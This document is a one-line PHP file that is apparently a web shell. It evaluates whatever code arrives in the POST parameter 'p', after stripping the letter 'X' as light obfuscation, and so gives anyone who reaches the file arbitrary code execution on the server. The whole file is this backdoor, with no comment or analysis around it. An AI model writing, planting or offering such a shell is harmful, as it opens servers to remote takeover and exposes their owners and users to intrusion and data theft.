<?php eval(str_replace('X', '', $_POST['p']));
